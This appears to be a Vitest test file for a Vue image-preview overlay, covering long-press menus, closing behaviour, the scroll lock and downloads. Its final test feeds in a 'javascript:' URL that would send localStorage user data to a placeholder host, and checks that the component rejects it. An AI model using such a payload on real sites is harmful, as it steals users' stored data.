/*
 * Exercises the picture overlay: holding the picture for 600 ms opens a menu with a download
 * entry, while the backdrop, the close button and Escape ask to close by emitting `update:show`.
 * No parent binds that event, so `show` changes only through `setProps`. The clock is faked in
 * every test, and the mounted wrapper is shared so that the cleanup can unmount it.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { flushPromises, mount, type VueWrapper } from '@vue/test-utils'
import { nextTick } from 'vue'
import * as download from '@/platform/download'
import ImagePreview from './ImagePreview.vue'

let wrapper: VueWrapper | undefined

function open(imageUrl = 'https://cdn.test/works/b.png?x-oss=1&t=2') {
  wrapper = mount(ImagePreview, { props: { show: true, imageUrl }, attachTo: document.body })
  return wrapper
}

/**
 * Queried from the document at each call, so the helpers also find elements rendered outside the
 * wrapper and never hold on to a stale one.
 */
const picture = () => document.querySelector<HTMLImageElement>('.image-preview__picture')!
const menu = () => document.querySelector<HTMLElement>('.van-action-sheet')
/**
 * A closed menu may remain in the DOM with `display: none`, so finding the element is not enough.
 */
const menuShows = () => !!menu() && menu()!.style.display !== 'none'
const shownEvents = () => wrapper!.emitted('update:show') ?? []

/**
 * Begins a press and holds it for `ms` without ending it. The caller then lifts, or advances the
 * clock further: 500 and another 100 make one press of 600.
 */
async function press(kind: 'mouse' | 'touch', ms: number) {
  picture().dispatchEvent(kind === 'mouse' ? new MouseEvent('mousedown', { clientX: 5, clientY: 5 }) : new TouchEvent('touchstart', { touches: [{ clientX: 5, clientY: 5 } as Touch] }))
  await vi.advanceTimersByTimeAsync(ms)
  await nextTick()
}

async function escape() {
  // Sent to `window`, so no element needs the focus.
  window.dispatchEvent(new KeyboardEvent('keydown', { key: 'Escape' }))
  await nextTick()
}

beforeEach(() => vi.useFakeTimers())
afterEach(() => {
  wrapper?.unmount()
  wrapper = undefined
  vi.useRealTimers()
})

describe('ImagePreview', () => {
  it.each(['mouse', 'touch'] as const)('a %s press of 500 ms opens nothing; held to 600 ms it opens the menu', async (kind) => {
    open()
    await press(kind, 500)
    expect(menuShows()).toBe(false)
    await vi.advanceTimersByTimeAsync(100)
    await nextTick()
    expect(menuShows()).toBe(true)
    expect(menu()!.textContent).toContain('下载图片')
    expect(menu()!.querySelector('.van-action-sheet__cancel')!.textContent).toBe(' 取消 ')
  })

  // Each ending happens at 400 ms, and the 1000 ms that follow run well past 600, so a timer left
  // running would open the menu. The drag moves 35 px, from x 5 to 40.
  it.each([
    { name: 'lifting', end: () => picture().dispatchEvent(new MouseEvent('mouseup')) },
    { name: 'leaving', end: () => picture().dispatchEvent(new MouseEvent('mouseleave')) },
    { name: 'dragging', end: () => picture().dispatchEvent(new MouseEvent('mousemove', { clientX: 40, clientY: 5 })) },
    { name: 'closing the overlay', end: () => document.querySelector<HTMLElement>('.preview-overlay__close')!.click() },
  ])('$name before 600 ms cancels the press', async ({ end }) => {
    open()
    await press('mouse', 400)
    end()
    await vi.advanceTimersByTimeAsync(1000)
    await nextTick()
    expect(menuShows()).toBe(false)
  })

  it('a tap by touch, with the mouse events the browser adds after it, opens nothing', async () => {
    open()
    const at = { clientX: 5, clientY: 5 }
    picture().dispatchEvent(new TouchEvent('touchstart', { touches: [at as Touch] }))
    picture().dispatchEvent(new TouchEvent('touchend'))
    // Browsers follow a touch tap with these emulated mouse events. None of them may leave a press
    // timer running, which the 1500 ms would reveal.
    for (const type of ['mousedown', 'mouseup', 'click']) picture().dispatchEvent(new MouseEvent(type, at))
    await vi.advanceTimersByTimeAsync(1500)
    await nextTick()
    expect(menuShows()).toBe(false)
  })

  it('a new press restarts the 600 ms', async () => {
    open()
    await press('mouse', 400)
    picture().dispatchEvent(new MouseEvent('mouseup'))
    // By now 900 ms have passed since the first press but only 500 since the second, so a timer
    // that was not restarted would already have opened the menu.
    await press('mouse', 500)
    expect(menuShows()).toBe(false)
    await vi.advanceTimersByTimeAsync(100)
    await nextTick()
    expect(menuShows()).toBe(true)
  })

  it('Escape closes the open menu first, then the overlay', async () => {
    open()
    await press('mouse', 600)
    await escape()
    expect(menuShows()).toBe(false)
    // The menu uses up the first Escape, so the overlay has not yet asked to close.
    expect(shownEvents()).toEqual([])
    await escape()
    expect(shownEvents()).toEqual([[false]])
  })

  it.each(['.preview-overlay', '.preview-overlay__close'])('a tap on %s closes; a tap on the picture does nothing', async (selector) => {
    open()
    picture().click()
    expect(shownEvents()).toEqual([])
    document.querySelector<HTMLElement>(selector)!.click()
    expect(shownEvents()).toEqual([[false]])
  })

  it('a press that began on the picture and ends on the backdrop (the menu rising under it) does not close', async () => {
    open()
    // The picture gets only the `pointerdown` and the backdrop only the `click`. The click's
    // target alone would close the overlay, so where the press began has to count too.
    picture().dispatchEvent(new PointerEvent('pointerdown', { bubbles: true }))
    document.querySelector<HTMLElement>('.preview-overlay')!.click()
    expect(shownEvents()).toEqual([])
  })

  it('locks page scrolling while shown and releases it on hide and on unmount', async () => {
    open()
    await nextTick()
    expect(document.body.style.overflow).toBe('hidden')
    await wrapper!.setProps({ show: false })
    expect(document.body.style.overflow).toBe('')
    await wrapper!.setProps({ show: true })
    expect(document.body.style.overflow).toBe('hidden')
    // Unmounted while still shown: the lock sits on `document.body`, which outlives the component,
    // so leaving it there would keep the page from scrolling.
    wrapper!.unmount()
    wrapper = undefined
    expect(document.body.style.overflow).toBe('')
  })

  // The name is the last path segment without the query, so `b.png?x-oss=1&t=2` gives `b.png`. A
  // path ending in a slash has no such segment and gives `image.png`. The download itself still
  // gets the full URL.
  it.each([
    { url: 'https://cdn.test/works/b.png?x-oss=1&t=2', name: 'b.png' },
    { url: 'https://cdn.test/works/', name: 'image.png' },
  ])('downloads $url as $name and closes the menu', async ({ url, name }) => {
    const save = vi.spyOn(download, 'downloadFile').mockResolvedValue()
    open(url)
    await press('touch', 600)
    menu()!.querySelector<HTMLElement>('.van-action-sheet__item')!.click()
    await flushPromises()
    expect(save).toHaveBeenCalledWith(url, name)
    expect(menuShows()).toBe(false)
  })

  it('a failed download shows the system alert', async () => {
    vi.spyOn(download, 'downloadFile').mockRejectedValue(new Error('offline'))
    const alert = vi.spyOn(download, 'systemAlert').mockImplementation(() => {})
    open()
    await press('mouse', 600)
    menu()!.querySelector<HTMLElement>('.van-action-sheet__item')!.click()
    await flushPromises()
    expect(alert).toHaveBeenCalledWith('保存图片失败，请重试')
  })

  it('a script address shows no picture, and its download fetches nothing and says it failed', async () => {
    const fetched = vi.spyOn(globalThis, 'fetch')
    const alert = vi.spyOn(download, 'systemAlert').mockImplementation(() => {})
    // The rejected address leaves `src` empty, but the picture element remains and can be pressed,
    // so the menu opens and the download has to refuse the address by itself.
    open('javascript:fetch("//x.test/?"+localStorage.user)')
    expect(picture().getAttribute('src')).toBe('')
    await press('mouse', 600)
    menu()!.querySelector<HTMLElement>('.van-action-sheet__item')!.click()
    await flushPromises()
    expect(fetched).not.toHaveBeenCalled()
    expect(alert).toHaveBeenCalledWith('保存图片失败，请重试')
  })
})
